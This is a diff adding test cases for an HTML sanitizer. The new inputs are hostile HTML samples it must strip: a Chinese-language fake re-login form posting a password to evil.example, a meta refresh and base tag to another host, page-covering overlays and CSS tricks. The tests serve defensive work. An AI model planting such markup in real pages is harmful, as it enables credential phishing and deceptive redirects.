@@ -10,6 +10,52 @@ describe('sanitizeHtml', () => {
     ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
     ['an iframe', '<p>t</p><iframe src="https://evil.example"></iframe>', '<p>t</p>'],
     ['an svg with a handler', '<svg onload="alert(1)"></svg>', '<svg></svg>'],
+    [
+      'a form that posts to another host, its password field and its button',
+      '<p>登录已过期，请重新验证</p><form action="https://evil.example/s" method="post">' +
+        '<p>密码</p><input type="password" name="p"><button type="submit">确定</button></form>',
+      '<p>登录已过期，请重新验证</p><p>密码</p>',
+    ],
+    [
+      'other form controls',
+      '<select><option>a</option></select><textarea>t</textarea><fieldset>f</fieldset>',
+      'f',
+    ],
+    ['a style sheet', '<p>a</p><style>body{display:none}</style>', '<p>a</p>'],
+    ['a style sheet inside an svg', '<svg><style>*{opacity:0}</style></svg>', '<svg></svg>'],
+    ['an open dialog', '<dialog open>x</dialog><p>t</p>', 'x<p>t</p>'],
+    [
+      'a fixed overlay',
+      '<div style="position: fixed; inset: 0; z-index: 9999; background: white;">x</div>',
+      '<div style="background: white;">x</div>',
+    ],
+    [
+      'offsets, transforms and shadows that paint outside the box',
+      '<p style="position:absolute;top:0;left:0;transform:scale(40);box-shadow:0 0 0 9999px white;' +
+        'text-shadow:0 -500px red;outline:9999px solid red;filter:drop-shadow(0 0 9999px red)">x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'negative margins and indents and lifted text',
+      '<p style="margin-top: -200px; text-indent: -9999px; vertical-align: 500px; color: red;">x</p>',
+      '<p style="color: red;">x</p>',
+    ],
+    [
+      'an svg that paints beyond its own box',
+      '<svg overflow="visible" style="overflow: visible;"><rect x="-9999"></rect></svg>',
+      '<svg><rect x="-9999"></rect></svg>',
+    ],
+    [
+      "classes and ids that borrow the app's own styles",
+      '<div class="van-overlay" id="app">x</div>',
+      '<div>x</div>',
+    ],
+    ['popovers and editable boxes', '<div popover contenteditable="true">x</div>', '<div>x</div>'],
+    [
+      'a page refresh and a base address',
+      '<meta http-equiv="refresh" content="0;url=https://e.example"><base href="https://e.example/"><p>t</p>',
+      '<p>t</p>',
+    ],
   ])('should drop %s', (_case, html, clean) => {
     expect(sanitizeHtml(html)).toBe(clean)
   })
@@ -18,6 +64,13 @@ describe('sanitizeHtml', () => {
     const html =
       '<h3>T</h3><p style="color: red;"><strong>b</strong><em>i</em><br></p>' +
       '<img src="https://cdn.example.com/a.png" alt="a"><a href="https://example.com" target="_blank">l</a>'
+    expect(sanitizeHtml(html)).toBe(html)
+  })
+
+  it('should keep the formatting part of an inline style', () => {
+    const html =
+      '<p style="text-align: center; font-size: 16px; line-height: 1.6; margin: 0px auto; ' +
+      'padding: 4px; border: 1px solid red; width: 50%; background-color: rgb(255, 0, 0);">t</p>'
     expect(sanitizeHtml(html)).toBe(html)
   })
 
